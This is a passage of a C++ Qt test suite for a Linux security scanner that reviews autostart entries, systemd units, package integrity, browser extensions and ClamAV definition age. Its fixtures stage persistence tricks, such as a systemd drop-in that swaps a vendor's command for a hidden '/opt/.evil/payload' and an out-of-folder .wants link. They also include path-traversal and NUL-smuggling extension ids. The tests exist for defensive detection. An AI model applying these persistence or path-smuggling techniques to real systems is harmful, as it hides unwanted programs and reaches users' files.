    QTest::addColumn<QByteArray>("keys");
    QTest::addColumn<QStringList>("desktops"); // $XDG_CURRENT_DESKTOP; empty: no session
    QTest::addColumn<bool>("starts");

    const QStringList none;
    const QStringList gnome{QStringLiteral("GNOME")};
    const QStringList kde{QStringLiteral("KDE")};
    // An XDG_CURRENT_DESKTOP may name several desktops; a match on any of them counts, as the
    // GNOME-off row with this list shows.
    const QStringList ubuntu{QStringLiteral("ubuntu"), QStringLiteral("GNOME")};
    QTest::newRow("plain") << QByteArray() << gnome << true;
    QTest::newRow("GNOME off, in GNOME") << QByteArray("X-GNOME-Autostart-enabled=false") << gnome << false;
    QTest::newRow("GNOME off, second desktop name") << QByteArray("X-GNOME-Autostart-enabled=false") << ubuntu << false;
    QTest::newRow("GNOME off, in KDE") << QByteArray("X-GNOME-Autostart-enabled=false") << kde << true;
    // With no session known, the entry might start somewhere, so it counts as starting.
    QTest::newRow("GNOME off, no session") << QByteArray("X-GNOME-Autostart-enabled=false") << none << true;
    QTest::newRow("GNOME on") << QByteArray("X-GNOME-Autostart-enabled=true") << gnome << true;
    QTest::newRow("OnlyShowIn other") << QByteArray("OnlyShowIn=KDE;XFCE;") << gnome << false;
    QTest::newRow("OnlyShowIn this") << QByteArray("OnlyShowIn=KDE;XFCE;") << kde << true;
    QTest::newRow("OnlyShowIn, no session") << QByteArray("OnlyShowIn=KDE;") << none << true;
    QTest::newRow("NotShowIn this") << QByteArray("NotShowIn=GNOME;") << ubuntu << false;
    QTest::newRow("NotShowIn, no session") << QByteArray("NotShowIn=GNOME;") << none << true;
    // Both listed desktops honour GNOME's off switch in this row, so no desktop starts the entry
    // even with no session.
    QTest::newRow("only where it is off")
        << QByteArray("OnlyShowIn=GNOME;Unity;\nX-GNOME-Autostart-enabled=false") << none << false;
    // OnlyShowIn and NotShowIn name the same desktop, which leaves none at all.
    QTest::newRow("only where it is not shown") << QByteArray("OnlyShowIn=KDE;\nNotShowIn=KDE;") << none << false;
    // Hidden=true stops the entry in any desktop, even one the entry allows.
    QTest::newRow("hidden") << QByteArray("Hidden=true") << kde << false;
}

void LinuxReviewTest::desktopsOfTheSession()
{
    QFETCH(QByteArray, keys);
    QFETCH(QStringList, desktops);
    QFETCH(bool, starts);

    // An Exec line is put first so that every row parses to an entry; only the row's keys differ.
    const std::optional<DesktopEntry> entry = parseDesktopEntry(desktopEntry("Exec=/opt/tool\n" + keys + "\n"));
    QVERIFY(entry);
    // startsIn takes the session's desktop names; an empty list stands for no session.
    QCOMPARE(entry->startsIn(desktops), starts);
}

void LinuxReviewTest::unitDropInsAndWantsLinks()
{
    Fixture fixture;
    writeProgram(fixture.inRoot("/usr/bin/vendor"));
    // Both programs exist, so only the hidden path remains to report.
    writeProgram(fixture.inRoot("/opt/.evil/payload"));
    // A drop-in that replaces what a distribution unit runs is the finding.
    writeFile(fixture.inRoot("/lib/systemd/system/vendor.service"), serviceUnit("ExecStart=/usr/bin/vendor"));
    // The finding for a replaced command is expected at the drop-in's path, under the unit's name.
    const QByteArray override = fixture.inRoot("/etc/systemd/system/vendor.service.d/override.conf");
    // 00-first.conf sorts before override.conf and only sets the environment, so it adds nothing
    // to review.
    writeFile(fixture.inRoot("/etc/systemd/system/vendor.service.d/00-first.conf"), "[Service]\nEnvironment=A=1\n");
    // The empty ExecStart clears the vendor's command, and the next line puts the hidden program
    // in its place.
    writeFile(override, "[Service]\nExecStart=\nExecStart=/opt/.evil/payload\n");
    // One that leaves the commands alone changes nothing to review.
    writeFile(fixture.inRoot("/usr/lib/systemd/user/quiet.service"), serviceUnit("ExecStart=/usr/bin/vendor"));
    // Units under /lib and /usr/lib appear in no expected finding unless a drop-in replaces their
    // command; this drop-in only sets Nice.
    writeFile(fixture.inHome(".config/systemd/user/quiet.service.d/limits.conf"), "[Service]\nNice=10\n");
    // A unit started through a .wants link from outside the unit folders.
    writeFile(fixture.inHome(".evil/hidden.service"), serviceUnit("ExecStart=/opt/.evil/payload"));
    const QByteArray wants = fixture.inHome(".config/systemd/user/default.target.wants/hidden.service");
    // The link in the .wants folder points outside every unit folder; the finding is expected at
    // the link's own path.
    QVERIFY(testing::makeLink(fixture.inHome(".evil/hidden.service"), wants));
    // A link to a unit of the folder itself is that unit, reviewed once.
    writeFile(fixture.inRoot("/etc/systemd/system/daemon.service"), serviceUnit("ExecStart=/opt/.evil/payload"));
    // A .wants link back to a unit of the same folder must not give a second finding for
    // daemon.service.
    QVERIFY(testing::makeLink("../daemon.service",
                              fixture.inRoot("/etc/systemd/system/multi-user.target.wants/daemon.service")));
    // A masked unit stays masked whatever links to it.
    writeFile(fixture.inRoot("/lib/systemd/system/masked.service"), serviceUnit("ExecStart=/opt/.evil/payload"));
    QVERIFY(testing::makeLink("/dev/null", fixture.inRoot("/etc/systemd/system/masked.service")));
    // The /etc copy links to /dev/null, so the .wants link to the /lib file starts nothing either.
    QVERIFY(testing::makeLink(fixture.inRoot("/lib/systemd/system/masked.service"),
                              fixture.inRoot("/etc/systemd/system/multi-user.target.wants/masked.service")));

    // Keyed by path, so a unit reviewed twice would show up as a second key and fail the
    // comparison.
    QMap<QByteArray, QString> found;
    for (const CleanableItem &item : fixture.scanner().checkLaunchAgents(fixture.home())) {
        QCOMPARE(item.safetyLevel, SafetyLevel::caution);
        QVERIFY2(item.detail.startsWith(QStringLiteral("Points to hidden path")), qPrintable(item.detail));
        found.insert(item.path, item.name);
    }
    // Exactly three findings: the drop-in, the outside unit behind the .wants link, and
    // daemon.service once.
    QCOMPARE(found,
             (QMap<QByteArray, QString>{
                 {override, QStringLiteral("vendor.service")},
                 {wants, QStringLiteral("hidden.service")},
                 {fixture.inRoot("/etc/systemd/system/daemon.service"), QStringLiteral("daemon.service")}}));
}

void LinuxReviewTest::foldersThatCannotBeListed()
{
    Fixture fixture;
    // A file where the user's autostart folder belongs cannot be listed, but the system folder is
    // still read.
    writeFile(fixture.inHome(".config/autostart"), "a file where a folder belongs");
    writeFile(fixture.inRoot("/etc/xdg/autostart/system.desktop"), desktopEntry("Name=System\nExec=/opt/gone\n"));
    const QByteArray closed = fixture.inHome(".config/systemd/user");
    writeFile(closed + "/sync.service", serviceUnit("ExecStart=/opt/gone"));
    // /etc/systemd/system is a dangling link, so no system units are listed.
    QVERIFY(testing::makeLink("nowhere", fixture.inRoot("/etc/systemd/system")));
    const QByteArray closedChrome = fixture.inHome(".config/chromium/Default/Extensions");
    writeFile(closedChrome + "/abcd/1.0/manifest.json", R"({"name": "Notes"})");
    // Mode 0 denies reading and searching the folder to every user but the superuser.
    QCOMPARE(::chmod(closed.constData(), 0), 0);
    QCOMPARE(::chmod(closedChrome.constData(), 0), 0);
    // The superuser lists any folder; everyone else gets nothing from these.
    const bool readable = ::access(closed.constData(), R_OK | X_OK) == 0;

    const SecurityScanner scanner = fixture.scanner();
    const QStringList found = itemNames(scanner.checkLaunchAgents(fixture.home()));
    const QStringList extensions = itemNames(scanner.checkBrowserExtensions(fixture.home()));
    // Permissions are restored before the QCOMPAREs, because a failing comparison returns at once
    // and would leave folders that cannot be cleaned up.
    QCOMPARE(::chmod(closed.constData(), 0700), 0);
    QCOMPARE(::chmod(closedChrome.constData(), 0700), 0);
    // Which names are expected depends on whether the process could read the closed folder, as
    // checked with access() above.
    QCOMPARE(found, readable ? (QStringList{"System", "sync.service"}) : QStringList{"System"});
    QCOMPARE(extensions, readable ? QStringList{"Notes"} : QStringList{});
}

void LinuxReviewTest::packagedProgramsHaveAKnownVendor()
{
    Fixture fixture;
    // A merged /usr: /bin is a link to usr/bin, and the package lists /bin/sync-tool.
    writeProgram(fixture.inRoot("/usr/bin/sync-tool"));
    // The relative link makes /bin the same folder as /usr/bin inside the root, so the package's
    // /bin/sync-tool is the program an Exec of sync-tool finds.
    QVERIFY(testing::makeLink("usr/bin", fixture.inRoot("/bin")));
    writeProgram(fixture.inRoot("/usr/bin/real-browser"));
    // The package lists only real-browser; the entry's web-browser is a link to it, so the link's
    // target is what is looked up.
    QVERIFY(testing::makeLink("real-browser", fixture.inRoot("/usr/bin/web-browser")));
    writeProgram(fixture.inRoot("/opt/listed"));
    writeProgram(fixture.inRoot("/opt/.hidden/listed"));
    writeProgram(fixture.inRoot("/opt/unlisted"));
    const QByteArray info = fixture.inRoot("/var/lib/dpkg/info/");
    // Lists also name "/." and folders; only a line that matches the program counts.
    writeFile(info + "sync.list", "/.\n/bin\n/bin/sync-tool\n/usr/share/doc/sync\n");
    // A list named with an architecture suffix counts like a plain one.
    writeFile(info + "browser:amd64.list", "/usr/bin/real-browser\n");
    // The last line has no newline and names a program that does not exist.
    writeFile(info + "extra.list", "/opt/listed\n/opt/.hidden/listed\n/opt/gone");
    // The cut-off line only begins with "/opt/unlisted", so it does not list that program.
    writeFile(info + "garbage.list", QByteArray("\x00\xff\n\n\n/opt/unlisted-not\x00", 20));
    // An md5sums file alone does not count as listing a program; only .list files do.
    writeFile(info + "unlisted.md5sums", "0123  opt/unlisted\n");

    const QByteArray autostart = fixture.inHome(".config/autostart/");
    writeFile(autostart + "a.desktop", desktopEntry("Name=Sync\nExec=sync-tool\n"));
    writeFile(autostart + "b.desktop", desktopEntry("Name=Browser\nExec=web-browser %u\n"));
    writeFile(autostart + "c.desktop", desktopEntry("Name=Listed\nExec=/opt/listed\n"));
    writeFile(autostart + "d.desktop", desktopEntry("Name=Hidden\nExec=/opt/.hidden/listed\n"));
    writeFile(autostart + "e.desktop", desktopEntry("Name=Gone\nExec=/opt/gone\n"));
    writeFile(autostart + "f.desktop", desktopEntry("Name=Unlisted\nExec=/opt/unlisted\n"));
    // Expected: only Hidden, Gone and Unlisted; being listed does not excuse a hidden path or a
    // binary that does not exist, while Sync, Browser, Listed and the unit give no finding.
    writeFile(fixture.inRoot("/etc/systemd/system/s.service"), serviceUnit("ExecStart=/bin/sync-tool"));

    QMap<QString, QString> found;
    for (const CleanableItem &item : fixture.scanner().checkLaunchAgents(fixture.home()))
        found.insert(item.name, item.detail.section(separator, 0, 0));
    QCOMPARE(found,
             (QMap<QString, QString>{{"Hidden", "Points to hidden path"},
                                     {"Gone", "Binary does not exist"},
                                     {"Unlisted", "Unknown vendor"}}));

    // Launch agents keep their own rule: a packaged program is still of
    // unknown vendor there.
    writeFile(fixture.inHome("Library/LaunchAgents/a.plist"),
              "<plist><dict><key>Program</key><string>/opt/listed</string></dict></plist>");
    // The plist is expected first, so first() is the launch agent and not one of the autostart
    // entries.
    QCOMPARE(fixture.scanner().checkLaunchAgents(fixture.home()).first().detail,
             "Unknown vendor" + separator + QString::fromUtf8(fixture.inHome("Library/LaunchAgents/a.plist")));
}

void LinuxReviewTest::packageListsAreBounded()
{
    Fixture fixture;
    // packagedAmong reads the dpkg lists under these locations and returns those of the given
    // programs that some list names.
    const Locations &locations = fixture.services().locations;
    writeProgram(fixture.inRoot("/opt/a"));
    writeProgram(fixture.inRoot("/opt/b"));
    const QByteArray info = fixture.inRoot("/var/lib/dpkg/info/");
    // a.list is 7 + 1000 + 1 = 1008 bytes, while b.list is 7.
    writeFile(info + "a.list", "/opt/a\n" + QByteArray(1000, 'x') + "\n");
    writeFile(info + "b.list", "/opt/b\n");
    const QSet<QByteArray> both{"/opt/a", "/opt/b"};

    // With default limits both lists are read and both programs are packaged.
    QCOMPARE(packagedAmong(both, locations), both);
    // An empty request gives an empty answer.
    QCOMPARE(packagedAmong({}, locations), QSet<QByteArray>());
    // A list over its cap is passed over, the others still count.
    QCOMPARE(packagedAmong(both, locations, {.maxListBytes = 100}), QSet<QByteArray>{"/opt/b"});
    // Once the total is spent, nothing more is read.
    const QSet<QByteArray> total = packagedAmong(both, locations, {.maxListBytes = 4096, .maxTotalBytes = 1000});
    // Reading both lists would need 1015 bytes, over the total of 1000, so at most one program can
    // be found; which one depends on the listing order.
    QVERIFY(total.size() < 2);
    // With one list allowed, exactly one of the two programs is found.
    QCOMPARE(packagedAmong(both, locations, {.maxLists = 1}).size(), 1);

    // No package database at all: nothing is packaged.
    Fixture bare;
    // A fixture with no dpkg folder lists nothing, so no program counts as packaged.
    QCOMPARE(packagedAmong(both, bare.services().locations), QSet<QByteArray>());
}

void LinuxReviewTest::chromeFamilyExtensions()
{
    Fixture fixture;
    // Both browsers keep one folder per extension id under a profile's Extensions folder, with
    // version folders below it.
    const QByteArray chrome = fixture.inHome(".config/google-chrome/Default/Extensions");
    const QByteArray chromium = fixture.inHome(".config/chromium/Default/Extensions");
    // The manifest sits in a version folder, 1.0_0 here, below the id folder.
    writeFile(chrome + "/aaaa/1.0_0/manifest.json", R"({"name": "Tab Saver"})");
    // A plain file among the id folders is not an extension.
    writeFile(chrome + "/Temp", "not an extension");
    writeFile(chromium + "/bbbb/9.0/manifest.json", R"({"name": "Nine"})");
    // Two version folders give one finding; the expected name is Nine, from the 9.0 manifest.
    writeFile(chromium + "/bbbb/10.0/manifest.json", R"({"name": "Ten"})");
    // A __MSG_…__ placeholder is not shown; the id folder's name takes its place.
    writeFile(chromium + "/cccc/2.1_0/manifest.json", R"({"name": "__MSG_appName__"})");
    // A manifest that is not JSON also falls back to the id as the name.
    writeFile(chromium + "/dddd/1/manifest.json", QByteArray("\x00\xff", 2));
    // A link in one browser's folder to an extension of the other is followed for the manifest but
    // reported under the link's own path and folder.
    QVERIFY(testing::makeLink(chrome + "/aaaa", chromium + "/linked"));

    const QList<CleanableItem> items = fixture.scanner().checkBrowserExtensions(fixture.home());
    QMap<QByteArray, QPair<QString, QString>> found;
    for (const CleanableItem &item : items) {
        QCOMPARE(item.category, Category::browserExtension);
        QCOMPARE(item.safetyLevel, SafetyLevel::moderate);
        found.insert(item.path, {item.name, item.detail});
    }
    using Entry = QPair<QString, QString>;
    // Keyed by path, so the comparison does not depend on the order of extensions within one
    // browser.
    QCOMPARE(found,
             (QMap<QByteArray, Entry>{
                 {chrome + "/aaaa", {"Tab Saver", "Chrome extension" + separator + "aaaa"}},
                 {chromium + "/bbbb", {"Nine", "Chromium extension" + separator + "bbbb"}},
                 {chromium + "/cccc", {"cccc", "Chromium extension" + separator + "cccc"}},
                 {chromium + "/dddd", {"dddd", "Chromium extension" + separator + "dddd"}},
                 {chromium + "/linked", {"Tab Saver", "Chromium extension" + separator + "linked"}},
             }));
    // Chrome's before Chromium's.
    QVERIFY(items.first().path.startsWith(chrome));
}

void LinuxReviewTest::firefoxExtensions()
{
    Fixture fixture;
    const QByteArray firefox = fixture.inHome(".mozilla/firefox");
    // The profile is found through profiles.ini, relative to the browser folder.
    writeFile(firefox + "/profiles.ini",
              "[General]\nStartWithLastProfile=1\n\n[Profile0]\nName=default\n"
              "IsRelative=1\nPath=abcd.default-esr\nDefault=1\n");
    const QByteArray profile = firefox + "/abcd.default-esr";
    const QByteArray extensions = profile + "/extensions";
    // Only profile-installed extensions with a usable id should show; themes, dictionaries,
    // built-in and system-default locations, an id with a path or a NUL, a numeric id and a
    // non-object are all passed over.
    writeFile(profile + "/extensions.json", R"({"schemaVersion": 35, "addons": [
        {"id": "blocker@example.org", "type": "extension", "location": "app-profile",
         "defaultLocale": {"name": "Ad Blocker"}, "path": "/home/u/Documents/thesis.pdf"},
        {"id": "{0e9a-unpacked}", "type": "extension", "location": "app-profile"},
        {"id": "dark@example.org", "type": "theme", "location": "app-profile", "defaultLocale": {"name": "Dark"}},
        {"id": "fr@dictionaries", "type": "dictionary", "location": "app-profile"},
        {"id": "builtin@mozilla.org", "type": "extension", "location": "app-builtin"},
        {"id": "default@mozilla.org", "type": "extension", "location": "app-system-defaults"},
        {"id": "removed@example.org", "type": "extension", "location": "app-profile"},
        {"id": "../../../Documents", "type": "extension", "location": "app-profile"},
        {"id": "blocker@example.org\u0000", "type": "extension", "location": "app-profile",
         "defaultLocale": {"name": "Forged"}},
        {"id": 7, "type": "extension", "location": "app-profile"},
        "not an object"
    ]})");
    // The item's path is built from the id in the extensions folder, never from the record's
    // "path" key, which here points at a document.
    writeFile(extensions + "/blocker@example.org.xpi");
    QVERIFY(testing::makeFolder(extensions + "/{0e9a-unpacked}"));
    writeFile(extensions + "/dark@example.org.xpi");
    writeFile(extensions + "/fr@dictionaries.xpi");
    // A file in extensions/ that extensions.json does not name is listed too, under its file name.
    writeFile(extensions + "/sideloaded@example.org.xpi");
    // Only .xpi files and folders are extensions; a text file is not.
    writeFile(extensions + "/notes.txt");
    // The document the forged "path" names really exists, so taking that key would change the
    // item's path and fail the check below.
    writeFile(fixture.inHome("Documents/thesis.pdf"));

    const QList<CleanableItem> items = fixture.scanner().checkBrowserExtensions(fixture.home());
    QStringList found;
    for (const CleanableItem &item : items) {
        QCOMPARE(item.detail, QStringLiteral("Firefox extension"));
        QVERIFY2(item.path.startsWith(extensions + '/'), item.path.constData());
        // A path that cannot exist is refused where it is read.
        QVERIFY(!item.path.contains('\0'));
        // Names are paired with paths relative to the extensions folder, so the list compares
        // without the fixture's home.
        found << item.name + " @ " + QString::fromUtf8(item.path.mid(extensions.size() + 1));
    }
    QCOMPARE(found,
             (QStringList{"Ad Blocker @ blocker@example.org.xpi", "{0e9a-unpacked} @ {0e9a-unpacked}",
                          "sideloaded@example.org.xpi @ sideloaded@example.org.xpi"}));
}

void LinuxReviewTest::firefoxExtensionsOfEveryFirefoxFolder()
{
    Fixture fixture;
    // Newer releases make profiles under ~/.config; the Flatpak keeps its own.
    writeFile(fixture.inHome(".mozilla/firefox/a.old/extensions/old.xpi"));
    // The ~/.config profile is found through its own profiles.ini, while the other two folders
    // have none.
    writeFile(fixture.inHome(".config/mozilla/firefox/profiles.ini"), "[Profile0]\nPath=b.new\n");
    writeFile(fixture.inHome(".config/mozilla/firefox/b.new/extensions/new.xpi"));
    writeFile(fixture.inHome(".var/app/org.mozilla.firefox/.mozilla/firefox/c.flat/extensions/flat.xpi"));
    QStringList found;
    for (const CleanableItem &item : fixture.scanner().checkBrowserExtensions(fixture.home()))
        found << item.name;
    // The order is the folders' order: the classic one, then ~/.config, then the Flatpak's.
    QCOMPARE(found, (QStringList{"old.xpi", "new.xpi", "flat.xpi"}));
}

void LinuxReviewTest::firefoxProfiles_data()
{
    QTest::addColumn<QByteArray>("profilesIni"); // null: none
    QTest::addColumn<QStringList>("expected"); // extension file names found
    QTest::addColumn<bool>("anyOrder"); // profile folders, in listing order

    const QStringList both{"one.xpi", "two.xpi"};
    // Profiles follow the order of the sections in the file, not their numbers.
    QTest::newRow("listed in order") << QByteArray("[Profile1]\nPath=b.two\n[Profile0]\nPath=a.one\nIsRelative=1\n")
                                     << QStringList{"two.xpi", "one.xpi"} << false;
    // A profile named twice is read once.
    QTest::newRow("listed twice") << QByteArray("[Profile0]\nPath=a.one\n[Profile1]\nPath=a.one\n")
                                  << QStringList{"one.xpi"} << false;
    // installs.ini names a.one as an installation's default profile.
    QTest::newRow("absolute path under the system root")
        << QByteArray("[Profile0]\nIsRelative=0\nPath=/srv/profiles/p\n") << QStringList{"abs.xpi", "one.xpi"} << false;
    // The first path leaves the browser folder and the second lacks IsRelative=0, so it is taken
    // as relative; neither names a usable profile, and every folder is listed instead.
    QTest::newRow("relative path leaving the folder")
        << QByteArray("[Profile0]\nPath=../../srv/profiles/p\n[Profile1]\nPath=/srv/profiles/p\n") << both << true;
    // With no profiles.ini every profile folder is listed, in the file system's order.
    QTest::newRow("no profiles.ini: every folder") << QByteArray() << both << true;
    // 2 bytes of noise and the 21-byte text make 23; a file that cannot be read as ini falls back
    // to every folder.
    QTest::newRow("garbage profiles.ini") << QByteArray("\x00\xff[Profile0]\nPath=a.one", 23) << both << true;
    // [General] and [Install…] sections are not profiles, so this file names none.
    QTest::newRow("no profile sections") << QByteArray("[General]\nPath=a.one\n[Install123]\nDefault=b.two\n") << both
                                         << true;
}

void LinuxReviewTest::firefoxProfiles()
{
    QFETCH(QByteArray, profilesIni);
    QFETCH(QStringList, expected);
    QFETCH(bool, anyOrder);

    Fixture fixture;
    const QByteArray firefox = fixture.inHome(".mozilla/firefox");
    // Without extensions.json every entry of extensions/ is listed.
    writeFile(firefox + "/a.one/extensions/one.xpi");
    writeFile(firefox + "/b.two/extensions/two.xpi");
    // installs.ini names a.one, which is why the absolute-path row also expects one.xpi.
    writeFile(firefox + "/installs.ini", "[ABC]\nDefault=a.one\n");
    // The absolute profile lives under the system root, where the scanner resolves an absolute
    // Path.
    writeFile(fixture.inRoot("/srv/profiles/p/extensions/abs.xpi"));
    // Only a null row value means no file; an empty one would still be written.
    if (!profilesIni.isNull())
        writeFile(firefox + "/profiles.ini", profilesIni);

    QStringList found;
    for (const CleanableItem &item : fixture.scanner().checkBrowserExtensions(fixture.home()))
        found << item.name;
    if (anyOrder)
        std::sort(found.begin(), found.end());
    QCOMPARE(found, expected);
}

void LinuxReviewTest::clamAvDefinitions_data()
{
    QTest::addColumn<QByteArray>("cvd"); // null: absent
    QTest::addColumn<QByteArray>("cld"); // null: absent
    QTest::addColumn<QDateTime>("modified");
    // The path expected in the item, taken under the system root; empty when no database is read.
    QTest::addColumn<QByteArray>("used"); // the file reported; empty: none
    QTest::addColumn<SafetyLevel>("level");
    QTest::addColumn<QString>("detail");

    const QByteArray header = clamAvHeader("27213");
    const QByteArray none;
    const QByteArray cvd = "/var/lib/clamav/daily.cvd";
    const QByteArray cld = "/var/lib/clamav/daily.cld";
    // 30 days is still current: no age is shown and the level is SafetyLevel::safe.
    QTest::newRow("30 days") << header << none << fixedNow.addDays(-30) << cvd << SafetyLevel::safe
                             << QStringLiteral("Version 27213 \u2014 Last updated Feb 13, 2026");
    // 31 days crosses the limit: the age is shown in brackets and the level drops to moderate.
    QTest::newRow("31 days") << header << none << fixedNow.addDays(-31) << cvd << SafetyLevel::moderate
                             << QStringLiteral("Version 27213 \u2014 Last updated Feb 12, 2026 (31 days ago)");
    // A full-size header with no body after it is still read.
    QTest::newRow("the header alone") << header.left(clamAvHeaderBytes) << none << fixedNow << cvd << SafetyLevel::safe
                                      << QStringLiteral("Version 27213 \u2014 Last updated Mar 15, 2026");
    // With no .cvd the .cld file is read instead.
    QTest::newRow("cld when there is no cvd") << none << header << fixedNow.addDays(-2) << cld << SafetyLevel::safe
                                              << QStringLiteral("Version 27213 \u2014 Last updated Mar 13, 2026");
    // A .cvd cut to 300 bytes cannot be read, so the .cld decides, and its age of 40 days makes it
    // moderate.
    QTest::newRow("truncated cvd header")
        << header.left(300) << clamAvHeader("27100") << fixedNow.addDays(-40) << cld << SafetyLevel::moderate
        << QStringLiteral("Version 27100 \u2014 Last updated Feb 3, 2026 "
                          "(40 days ago)");
    // A .cvd that does not begin like a ClamAV header falls back to the .cld as well.
    QTest::newRow("cvd that is not a database")
        << QByteArray(1024, 'x') << clamAvHeader("27100") << fixedNow << cld << SafetyLevel::safe
        << QStringLiteral("Version 27100 \u2014 Last updated Mar 15, 2026");
    // A version that is not a number is shown as 0, and the item is still reported.
    QTest::newRow("version that is not a number") << clamAvHeader("-12") << none << fixedNow << cvd << SafetyLevel::safe
                                                  << QStringLiteral("Version 0 \u2014 Last updated Mar 15, 2026");
    // A header with too few fields counts as no readable database, which gives the install hint
    // and no path.
    QTest::newRow("too few fields") << QByteArray("ClamAV-VDB:date").leftJustified(600, ' ') << none << fixedNow
                                    << QByteArray() << SafetyLevel::safe
                                    << QStringLiteral(
                                           "No malware scanner installed: install clamav to keep definitions current");
    // The .cvd is one byte short of a full header and the .cld is noise, so neither counts.
    QTest::newRow("neither readable")
        << header.left(511) << QByteArray("garbage") << fixedNow << QByteArray() << SafetyLevel::safe
        << QStringLiteral("No malware scanner installed: install clamav to keep definitions current");
    QTest::newRow("neither present") << none << none << fixedNow << QByteArray() << SafetyLevel::safe
                                     << QStringLiteral(
                                            "No malware scanner installed: install clamav to keep definitions current");
}

void LinuxReviewTest::clamAvDefinitions()
{
    QFETCH(QByteArray, cvd);
    QFETCH(QByteArray, cld);
    QFETCH(QDateTime, modified);
    QFETCH(QByteArray, used);
    QFETCH(SafetyLevel, level);
    QFETCH(QString, detail);

    Fixture fixture;
    const QList<QPair<QByteArray, QByteArray>> files{{"/var/lib/clamav/daily.cvd", cvd},
                                                     {"/var/lib/clamav/daily.cld", cld}};
    for (const auto &[file, content] : files) {
        // A null column means that file is not written at all.
        if (content.isNull())
            continue;
        writeFile(fixture.inRoot(file), content);
        // Both files get the same time, so whichever is read gives the same age.
        setModified(fixture.inRoot(file), modified);
    }

    // Exactly one item is expected in every row; where no ClamAV database can be read it still
    // appears, with the install hint.
    const QList<CleanableItem> items = fixture.scanner().checkXProtect();
    QCOMPARE(items.size(), 1);
    // The name tells the two cases apart: "ClamAV Definitions" when a file was read, "Malware
    // Definitions" otherwise.
    QCOMPARE(items[0].name, QString::fromLatin1(used.isEmpty() ? "Malware Definitions" : "ClamAV Definitions"));
    QCOMPARE(items[0].category, Category::xprotect);
    QCOMPARE(items[0].safetyLevel, level);
    QCOMPARE(items[0].detail, detail);
    QCOMPARE(items[0].path, used.isEmpty() ? QByteArray() : fixture.inRoot(used));
}

void LinuxReviewTest::reviewOfALinuxDesktop()
{
    Fixture fixture;
    // /tmp/.u/run is never created, so this entry collects three issues.
    writeFile(fixture.inHome(".config/autostart/updater.desktop"), desktopEntry("Name=Updater\nExec=/tmp/.u/run\n"));
    writeFile(fixture.inRoot("/etc/xdg/autostart/helper.desktop"), desktopEntry("Name=Helper\nExec=/opt/helper\n"));
    // The helper exists but is unlisted, which makes it an unknown vendor.
    writeProgram(fixture.inRoot("/opt/helper"));
    writeFile(fixture.inHome(".config/chromium/Default/Extensions/abcd/1.0/manifest.json"), R"({"name": "Notes"})");
    const QByteArray database = fixture.inRoot("/var/lib/clamav/daily.cvd");
    writeFile(database, clamAvHeader("27000"));
    // 60 days old, so the definitions are expected at moderate with their age shown.
    setModified(database, fixedNow.addDays(-60));
    const SecurityScanner scanner = fixture.scanner();

    // A full scan lists the user's autostart entries, then the system's, then extensions, then the
    // definitions.
    QCOMPARE(itemNames(scanner.scan({}, {})), (QStringList{"Updater", "Helper", "Notes", "ClamAV Definitions"}));
    // Paths in the first argument are left out, so the database and the updater entry drop from
    // the result.
    QCOMPARE(itemNames(scanner.scan({database, fixture.inHome(".config/autostart/updater.desktop")}, {})),
             (QStringList{"Helper", "Notes"}));
    const QList<CleanableItem> items = scanner.scan({}, {});
    // Here what runs stays in the detail, between the issues and the entry's path.
    QCOMPARE(ofCategory(items, Category::launchAgent).first().detail,
             "Points to hidden path, Binary does not exist, Binary in temp location" + separator + "runs /tmp/.u/run"
                 + separator + QString::fromUtf8(fixture.inHome(".config/autostart/updater.desktop")));
    QCOMPARE(ofCategory(items, Category::xprotect).first().detail,
             QStringLiteral("Version 27000 \u2014 Last updated Jan 14, 2026 (60 days ago)"));

    // A readable XProtect file comes first; ClamAV only stands in for it.
    writeFile(fixture.inRoot("/System/Library/CoreServices/XProtect.bundle/Contents/Resources/XProtect.meta.plist"),
              "<plist><dict><key>Version</key><integer>5</integer></dict></plist>");
    // The same scanner picks up the new file on its next scan, so each scan reads the files
    // afresh.
    QCOMPARE(ofCategory(scanner.scan({}, {}), Category::xprotect).first().name, QStringLiteral("Malware Definitions"));
}

namespace {

QByteArray md5Hex(const QByteArray &content)
{
    // md5sums files hold lower-case hex digests, which toHex() gives.
    return QCryptographicHash::hash(content, QCryptographicHash::Md5).toHex();
}

// An installed package that ships program with content, its file list and
// (unless md5sumsName is empty) its md5sums file named md5sumsName.
void installPackage(const Fixture &fixture, const QByteArray &package, const QByteArray &program,
                    const QByteArray &content, const QByteArray &md5sumsName)
{
    // The list names the root and /usr folders as well as the program, as real package lists do.
    writeFile(fixture.inRoot("/var/lib/dpkg/info/" + package + ".list"), "/.\n/usr\n" + program + "\n");
    // An empty name writes no md5sums, for a package that has none.
    if (!md5sumsName.isEmpty()) {
        // The program's digest is taken from content, what the package shipped, and its path is
        // written without the leading '/', as md5sums paths are relative to the root.
        writeFile(fixture.inRoot("/var/lib/dpkg/info/" + md5sumsName),
                  "d41d8cd98f00b204e9800998ecf8427e  usr/share/doc/" + package + "/copyright\n" + md5Hex(content) + "  "
                      + program.mid(1) + "\n");
    }
}

// markOf gives an empty string for an entry that is neither new nor changed; only marked findings
// are kept.
QStringList markedNames(const QList<CleanableItem> &findings, const ReviewComparison &comparison)
{
    QStringList marked;
    for (const CleanableItem &item : findings) {
        if (const QString mark = comparison.markOf(item.path); !mark.isEmpty())
            marked << item.name + ": " + mark;
    }
    return marked;
}

} // namespace

// A packaged program an autostart entry runs is compared with what its
// package recorded; only a file that really differs is reported, whatever
// the entry calls itself.
void LinuxReviewTest::packagedProgramThatDiffers_data()
{
    QTest::addColumn<QByteArray>("md5sumsName");
    QTest::addColumn<QByteArray>("listed"); // where the package's list names the program
    QTest::addColumn<QByteArray>("exec");
    QTest::addColumn<bool>("modify");
    QTest::addColumn<QString>("expected"); // the finding's issues; empty: no finding

    const QString differs = QStringLiteral("Differs from its package");
    // The file on disk gets an extra line, so its digest no longer matches the package's record.
    QTest::newRow("modified") << QByteArray("tool.md5sums") << QByteArray("/usr/bin/tool")
                              << QByteArray("/usr/bin/tool") << true << differs;
    // Unchanged and listed: the entry gives no finding at all.
    QTest::newRow("as shipped") << QByteArray("tool.md5sums") << QByteArray("/usr/bin/tool")
                                << QByteArray("/usr/bin/tool") << false << QString();
    // An md5sums file with an architecture suffix is used as well, and the bare command is found
    // through PATH.
    QTest::newRow("md5sums with architecture") << QByteArray("tool:amd64.md5sums") << QByteArray("/usr/bin/tool")
                                               << QByteArray("tool --daemon") << true << differs;
    // Without md5sums there is nothing to compare, and a listed program gives no finding even when
    // changed.
    QTest::newRow("no md5sums says nothing")
        << QByteArray() << QByteArray("/usr/bin/tool") << QByteArray("/usr/bin/tool") << true << QString();
